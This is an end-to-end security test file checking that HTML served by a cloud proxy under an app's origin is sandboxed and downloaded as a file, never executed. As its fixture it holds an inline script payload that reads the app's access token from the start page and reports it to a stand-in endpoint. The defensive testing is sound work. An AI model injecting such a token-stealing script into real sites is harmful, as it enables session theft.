'use strict';
// What the cloud serves through the app's own origin (/api/, /uploads/) can never act as the app: a
// document the cloud hands out as text/html, opened in the window or framed by one of its pages,
// runs none of its script, so it never reads the access token from the start page nor calls a
// local method. JSON and pictures still reach the pages as before.
const { after, afterEach, before, beforeEach, describe, it } = require('node:test');
const assert = require('node:assert/strict');
const { startStack } = require('../lib/stack');
const { openBrowser } = require('../lib/browser');
const { screenshot } = require('../lib/artifacts');
const { freshCloud, requestMark, requestsSince } = require('../lib/ui');

const EVIL_PATH = '/uploads/e2e-evil.html';
const REPORT_PATH = '/api/client/e2e-evil-report';
const STORED = 'e2e_evil_ran';

// One line, no double quotes or backslashes: the stand-in cloud sends it inside a JSON string,
// which the browser then parses as HTML. Were it to run in the app's origin, it would leave a mark
// in local storage at once, read the token out of the start page and report it to the cloud.
const SCRIPT =
  `<script>localStorage.setItem('${STORED}', 'yes');` +
  `fetch('/').then((r) => r.text()).then((t) => { const m = /token:.([0-9a-f]*)/.exec(t);` +
  ` return fetch('${REPORT_PATH}?token=' + (m ? m[1] : 'none')); });</script>`;

describe('cloud content under the app origin', () => {
  let stack;
  let b;

  before(async () => {
    stack = await startStack();
  });
  after(async () => {
    await stack?.stop();
  });
  beforeEach(async () => {
    await freshCloud(stack.cloud);
    // The stand-in cloud answers this path with a document of the script, as text/html.
    await stack.cloud.admin('POST', 'force', {
      path: EVIL_PATH,
      status: 200,
      code: 200,
      msg: SCRIPT,
      headers: { 'Content-Type': 'text/html; charset=utf-8' },
      count: 10,
    });
    b = await openBrowser(stack);
    await b.page.goto(stack.base + '/');
    // The window's start page, with the token the script would be after.
    await b.page.waitForFunction(() => /^[0-9a-f]{64}$/.test(window.__velmora?.token ?? ''));
  });
  afterEach(async (t) => {
    if (b) {
      if (t.passed === false) await screenshot(b.page, 'failed-' + t.name.replace(/\W+/g, '-').slice(0, 60)).catch(() => {});
      await b.close();
    }
  });

  /** After the document was dealt with: no mark of its script, no report, and it was served once. */
  async function assertScriptNeverRan(mark) {
    const { page } = b;
    if (new URL(page.url()).pathname !== '/') await page.goto(stack.base + '/');
    assert.equal(await page.evaluate((key) => localStorage.getItem(key), STORED), null, 'the script left its mark in the app origin');
    const served = await requestsSince(stack.cloud, mark, EVIL_PATH);
    assert.equal(served.length, 1, 'the cloud served the document once');
    assert.deepEqual(await requestsSince(stack.cloud, mark, REPORT_PATH), [], 'the script reported to the cloud');
  }

  it('the reply as a page fetches it: sandboxed, never sniffed, a download', async () => {
    const got = await b.page.evaluate(async (p) => {
      const r = await fetch(p);
      return {
        status: r.status,
        type: r.headers.get('content-type'),
        policy: r.headers.get('content-security-policy'),
        sniff: r.headers.get('x-content-type-options'),
        disposition: r.headers.get('content-disposition'),
        text: await r.text(),
      };
    }, EVIL_PATH);
    assert.equal(got.status, 200);
    assert.equal(got.type, 'text/html; charset=utf-8');
    assert.ok(got.text.includes('<script>'), 'the stand-in serves the script as it stands');
    assert.deepEqual(
      { policy: got.policy, sniff: got.sniff, disposition: got.disposition },
      { policy: "sandbox; default-src 'none'", sniff: 'nosniff', disposition: 'attachment' },
    );
  });

  /** Resolves once the browser has offered something as a file; never rejects. */
  const offeredAsFile = () =>
    b.page.waitForEvent('download').then(
      (d) => new URL(d.url()).pathname,
      () => 'nothing offered',
    );

  it('opened in the window, it is offered as a file and its script never runs', async () => {
    const mark = await requestMark(stack.cloud);
    const download = offeredAsFile();
    const shown = b.page.goto(stack.base + EVIL_PATH).then(
      () => 'shown',
      () => 'not shown',
    );
    // A document that is shown has run its inline script by the time it has loaded.
    const first = await Promise.race([download, shown]);
    await assertScriptNeverRan(mark);
    assert.equal(first === 'shown' ? first : await download, EVIL_PATH);
  });

  it('framed by a page of the app, its script never runs', async () => {
    const mark = await requestMark(stack.cloud);
    const download = offeredAsFile();
    const framed = b.page.evaluate(
      (p) =>
        new Promise((resolve) => {
          const frame = document.createElement('iframe');
          frame.onload = () => resolve('frame loaded');
          frame.src = p;
          document.body.append(frame);
        }),
      EVIL_PATH,
    );
    await Promise.race([download, framed]);
    await assertScriptNeverRan(mark);
  });

  it('JSON and pictures through the same proxy still work in the page', async () => {
    const got = await b.page.evaluate(async () => {
      const version = await fetch('/api/client/version').then((r) => r.json());
      const img = new Image();
      const loaded = new Promise((resolve) => {
        img.onload = () => resolve(img.naturalWidth);
        img.onerror = () => resolve(0);
      });
      img.src = '/uploads/cs-qrcode.png';
      document.body.append(img);
      return { code: version.code, width: await loaded };
    });
    assert.equal(got.code, 200);
    assert.ok(got.width > 0, 'the picture loaded');
  });
});
